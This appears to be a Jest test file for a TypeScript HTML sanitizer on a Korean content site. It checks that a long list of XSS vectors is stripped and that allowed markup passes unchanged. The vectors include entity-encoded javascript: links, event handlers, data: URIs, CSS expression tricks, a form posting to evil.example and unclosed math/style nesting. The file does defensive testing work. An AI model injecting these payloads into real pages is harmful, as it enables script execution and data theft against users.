/*
 * Pins down both sides of the HTML allow-list: what must disappear from a body and what must come
 * through unchanged. Dangerous inputs are checked for the absence of one telling fragment, while
 * permitted markup is compared with its exact output. Further cases cover the text of unwrapped
 * elements, the filter's own removal marks and absent input. All calls pass the same video
 * address, so the ones that reach the filter share the instance cached for it.
 */
import { sanitizeContentHtml } from '../sanitizeContentHtml';

const VIDEO = 'https://www.youtube.com';

// The link vectors all aim at the same step: the address is decoded and its blanks are taken out
// before the scheme is read. For example, "&#106;&#97;…&#58;alert(1)" becomes
// "javascript:alert(1)", whose scheme is not among http, https, mailto and tel, so the whole
// `href` is left out and `<a>x</a>` remains. When adding a vector, choose a fragment that occurs
// only in the dangerous part, because harmless text such as "x" may stay.
describe('sanitizeContentHtml', () => {
  // Each vector must lose what would run or load: the listed fragment may not survive.
  it.each<[string, string, string]>([
    ['a script element', '<script>localStorage.setItem("seeker", "1")</script><p>본문</p>', 'localStorage'],
    ['a script in mixed case', '<ScRiPt>alert(1)</sCrIpT>', 'alert'],
    ['a script split around another', '<scr<script>ipt>alert(1)</script>', '<script'],
    ['an image error handler', '<img src="x" onerror="alert(1)">', 'onerror'],
    ['an upper-case handler', '<p ONMOUSEOVER="alert(1)">x</p>', 'alert'],
    ['an svg load handler', '<svg onload="alert(1)"><circle r="1"/></svg>', 'onload'],
    ['an svg script', '<svg><script>alert(1)</script></svg>', 'alert'],
    ['a javascript link', '<a href="javascript:alert(1)">x</a>', 'javascript'],
    ['a javascript link in mixed case with blanks', '<a href="  JaVaScRiPt:alert(1)">x</a>', 'alert'],
    ['a javascript link with a tab', '<a href="java\tscript:alert(1)">x</a>', 'alert'],
    ['a javascript link in decimal entities', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>', 'alert'],
    ['a javascript link in hex entities without semicolons', '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;alert(1)">x</a>', 'alert'],
    ['a javascript link with a named colon', '<a href="javascript&colon;alert(1)">x</a>', 'alert'],
    ['a data link', '<a href="data:text/html;base64,PHNjcmlwdD4=">x</a>', 'data:'],
    ['a data frame', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>', 'alert'],
    ['an svg picture from data in a link', '<a href="data:image/svg+xml,<svg onload=alert(1)>">x</a>', 'data:'],
    ['a vbscript picture', '<img src="vbscript:msgbox(1)">', 'vbscript'],
    ['an app-scheme link', '<a href="zizezedazavi://payment/complete/1">결제 완료</a>', 'zizezedazavi'],
    ['a foreign frame', '<iframe src="https://evil.example/frame"></iframe>', 'evil.example'],
    ['a frame on a look-alike host', '<iframe src="https://www.youtube.com.evil.example/embed/x"></iframe>', 'evil.example'],
    ['a frame without an address', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', 'srcdoc'],
    ['a style element', '<style>body { display: none }</style><p>x</p>', 'display'],
    ['a style address', '<p style="background: url(javascript:alert(1))">x</p>', 'url('],
    ['a style address in entities', '<p style="background:&#117;rl(https://evil.example/track.png)">x</p>', 'evil.example'],
    ['a style expression', '<p style="width: expression(alert(1))">x</p>', 'expression'],
    ['a style binding', '<p style="-moz-binding: url(https://evil.example/x.xml#x)">x</p>', 'binding'],
    ['a style escape', '<p style="background: \\75 rl(https://evil.example/x)">x</p>', 'evil.example'],
    ['a fixed overlay', '<div style="position: fixed; top: 0">x</div>', 'position'],
    ['a form', '<form action="https://evil.example/collect"><input name="id"><button>보내기</button></form>', 'form'],
    ['an object', '<object data="https://evil.example/x.swf"></object>', 'object'],
    ['an embed', '<embed src="https://evil.example/x.swf">', 'embed'],
    ['a base address', '<base href="https://evil.example/">', 'base'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', 'refresh'],
    ['a link to a style sheet', '<link rel="stylesheet" href="https://evil.example/x.css">', 'evil.example'],
    ['a comment hiding markup', '<!--><img src=x onerror=alert(1)>-->', 'onerror'],
    ['a template', '<template><img src=x onerror=alert(1)></template>', 'onerror'],
    ['a video with a handler', '<video src="https://example.kr/v.mp4" onplay="alert(1)"></video>', 'onplay'],
  ])('drops %s', (_label, html, fragment) => {
    // Both sides are lowered because surviving text and values keep the case they were written in;
    // "JaVaScRiPt" would otherwise slip past a search for "javascript". This proves only absence,
    // so what remains is left to the exact comparisons further down.
    expect(sanitizeContentHtml(html, VIDEO).toLowerCase()).not.toContain(fragment.toLowerCase());
  });

  // These rows guard against a filter that grows too strict. Only the style row differs from its
  // input, since the CSS filter rewrites the declarations as "color:#ff0000; text-align:center;".
  // "/demo/notice-1.svg" stays because an address without a scheme is accepted for pictures. The
  // `data:image/png` picture stays because `data` is allowed for images, and then only with an
  // image type; the same scheme in a link is refused.
  it.each<[string, string, string]>([
    ['headings and paragraphs', '<h1>제목</h1><h2>소제목</h2><p>본문 <b>굵게</b> <i>기울임</i> <u>밑줄</u></p>', '<h1>제목</h1><h2>소제목</h2><p>본문 <b>굵게</b> <i>기울임</i> <u>밑줄</u></p>'],
    ['a table with spans', '<table border="1"><thead><tr><th colspan="2">구분</th></tr></thead><tbody><tr><td rowspan="2">가</td><td>나</td></tr></tbody></table>', '<table border="1"><thead><tr><th colspan="2">구분</th></tr></thead><tbody><tr><td rowspan="2">가</td><td>나</td></tr></tbody></table>'],
    ['lists', '<ul><li>하나</li></ul><ol start="3"><li>셋</li></ol>', '<ul><li>하나</li></ul><ol start="3"><li>셋</li></ol>'],
    ['a web link', '<a href="https://example.kr/a?x=1&amp;y=2" title="안내">링크</a>', '<a href="https://example.kr/a?x=1&amp;y=2" title="안내">링크</a>'],
    ['mail and phone links', '<a href="mailto:help@example.kr">메일</a><a href="tel:1588-0000">전화</a>', '<a href="mailto:help@example.kr">메일</a><a href="tel:1588-0000">전화</a>'],
    ['a picture of the server', '<img src="/demo/notice-1.svg" alt="안내" width="300">', '<img src="/demo/notice-1.svg" alt="안내" width="300">'],
    ['a picture from data', '<img src="data:image/png;base64,iVBORw0KGgo=">', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
    ['a picture inside a link', '<a href="https://example.kr/b"><img src="https://example.kr/b.png"></a>', '<a href="https://example.kr/b"><img src="https://example.kr/b.png"></a>'],
    ['a link without an address', '<a>주소 없음</a>', '<a>주소 없음</a>'],
    ['harmless styles', '<p style="color: #ff0000; text-align: center">가운데</p>', '<p style="color:#ff0000; text-align:center;">가운데</p>'],
    ['a frame of the video service', '<iframe src="https://www.youtube.com/embed/M7lc1UVf-VE" width="560" height="315" allowfullscreen></iframe>', '<iframe src="https://www.youtube.com/embed/M7lc1UVf-VE" width="560" height="315" allowfullscreen></iframe>'],
    ['a video', '<video src="https://example.kr/v.mp4" controls></video>', '<video src="https://example.kr/v.mp4" controls></video>'],
    ['Korean text with characters that need escaping', '<p>1 &lt; 2 &amp; 3 &gt; 2</p>', '<p>1 &lt; 2 &amp; 3 &gt; 2</p>'],
  ])('keeps %s', (_label, html, expected) => {
    // The whole string is compared, so a lost attribute, a changed order or a different quote also
    // fails.
    expect(sanitizeContentHtml(html, VIDEO)).toBe(expected);
  });

  it('keeps the text of dropped wrappers', () => {
    // `form`, `label` and `custom-tag` are neither allowed nor listed for removal with their
    // content, so only their tags go. The two texts then meet with nothing between them.
    expect(sanitizeContentHtml('<form><label>이름</label></form><custom-tag>안녕</custom-tag>', VIDEO)).toBe('이름안녕');
  });

  // In the first row `math` and `style` are never closed, so there is no end up to which their
  // content could be cut. Their opening tags are replaced by marks, which are then taken out, and
  // the allowed `table` and `img` after them stay, the latter without `onerror`. In the last row
  // the operator's own "[removed]" becomes "&#91;removed]" before filtering; the mark pattern no
  // longer matches it, and a browser still shows the bracket.
  it.each<[string, string, string]>([
    ['elements opened and never closed', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', '<table><img src="x">'],
    ['a closing tag without its opening', '본문</style>끝', '본문끝'],
    ['the words an operator wrote', '<p>[removed] 표시와 [/removed] 표시</p>', '<p>&#91;removed] 표시와 &#91;/removed] 표시</p>'],
  ])('leaves no trace of what it removed: %s', (_label, html, expected) => {
    expect(sanitizeContentHtml(html, VIDEO)).toBe(expected);
  });

  it.each([undefined, null, ''])('gives an empty text for %p', (html) => {
    // These inputs return before a filter is looked up or built. The page builder relies on this,
    // as it passes on the HTML of a record that is not held yet.
    expect(sanitizeContentHtml(html as string | null | undefined, VIDEO)).toBe('');
  });
});
